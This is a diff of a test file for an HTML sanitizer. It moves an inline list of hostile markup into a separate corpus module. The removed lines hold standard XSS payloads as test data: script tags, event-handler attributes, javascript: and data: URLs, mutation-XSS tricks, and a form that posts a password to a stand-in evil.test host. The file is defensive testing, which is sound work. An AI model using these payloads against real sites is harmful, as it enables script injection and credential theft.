@@ -3,6 +3,7 @@
 // sanitizer reads names through that getter as browsers define it: every element would look unknown.
 import { describe, expect, it } from 'vitest'
 import { sanitize } from './sanitize'
+import { HOSTILE } from './sanitize.corpus'
 
 const ALLOWED_ATTRS = new Set([
   'href', 'src', 'alt', 'title', 'width', 'colspan', 'rowspan', 'align', 'valign', 'style', 'color', 'face', 'size', 'border',
@@ -10,52 +11,6 @@ const ALLOWED_ATTRS = new Set([
 ])
 const FORBIDDEN_TAGS = ['script', 'style', 'iframe', 'frame', 'frameset', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'svg', 'math', 'base', 'meta', 'link', 'template', 'video', 'audio', 'source']
 const LAYOUT_PROPS = /(^|;)\s*(position|z-index|top|left|right|bottom|inset|transform|display|float|content|height|behavior|-moz-binding)\s*:/i
-
-/** markup that tries to run something, leave the window or take over the screen */
-export const HOSTILE: Array<[string, string]> = [
-  ['script tag', '<p>hi</p><script>window.__pwned = 1</script>'],
-  ['script in capitals', '<SCRIPT SRC="http://evil.test/x.js"></SCRIPT>'],
-  ['split script', '<scr<script>ipt>alert(1)</scr</script>ipt>'],
-  ['onerror image', '<img src="x" onerror="window.__pwned=1">'],
-  ['unquoted handler', '<img src=x onerror=alert(1)//>'],
-  ['handler on text', '<p onclick="alert(1)" onmouseover="alert(2)">tap me</p>'],
-  ['javascript link', '<a href="javascript:alert(1)">link</a>'],
-  ['javascript link with entities', '<a href="jav&#x09;ascript&colon;alert(1)">link</a>'],
-  ['javascript link in capitals with spaces', '<a href="  JaVaScRiPt:alert(1)">link</a>'],
-  ['vbscript link', '<a href="vbscript:msgbox(1)">link</a>'],
-  ['data link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">link</a>'],
-  ['data svg picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
-  ['javascript picture', '<img src="javascript:alert(1)">'],
-  ['svg with handler', '<svg onload="alert(1)"><circle r="10" /></svg>'],
-  ['svg with script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
-  ['svg animate', '<svg><animate onbegin="alert(1)" attributeName="x" dur="1s"/></svg>'],
-  ['math', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
-  ['iframe', '<iframe src="https://evil.test"></iframe>'],
-  ['srcdoc iframe', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
-  ['frameset', '<frameset><frame src="https://evil.test"></frameset>'],
-  ['object and embed', '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">'],
-  ['form', '<form action="https://evil.test/steal"><input name="password"><button formaction="javascript:alert(1)">go</button></form>'],
-  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test">'],
-  ['base', '<base href="https://evil.test/">'],
-  ['style sheet', '<style>body { display: none }</style><p>x</p>'],
-  ['link sheet', '<link rel="stylesheet" href="https://evil.test/x.css">'],
-  ['covering overlay', '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:red">cover</div>'],
-  ['style url', '<p style="background-image:url(javascript:alert(1)); color: red">x</p>'],
-  ['style expression', '<p style="width: expression(alert(1))">x</p>'],
-  ['app classes and ids', '<div class="shell__waiting win" id="app" name="location">x</div>'],
-  ['window target', '<a href="https://example.test/" target="_top">out</a>'],
-  ['relative link', '<a href="/module/login/html/login">in</a>'],
-  ['srcset and ping', '<img srcset="javascript:alert(1) 1x"><a href="https://example.test/" ping="https://evil.test/">x</a>'],
-  ['huge type', '<p style="font-size: 900px; padding: 4000px; line-height: 80">x</p>'],
-  ['viewport units', '<p style="font-size: 50vw">x</p>'],
-  ['comment breakout', '<!--<img src="--><img src=x onerror=alert(1)//">'],
-  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
-  ['template', '<template><img src=x onerror=alert(1)></template>'],
-  ['textarea mutation', '<textarea><img src=x onerror=alert(1)></textarea>'],
-  ['custom element', '<x-widget onclick="alert(1)">w</x-widget>'],
-  ['details toggle', '<details open ontoggle="alert(1)"><summary>s</summary></details>'],
-  ['video', '<video><source onerror="alert(1)"></video><audio src=x onerror=alert(1)></audio>'],
-]
 
 function parse(html: string): HTMLElement {
   const box = document.createElement('div')
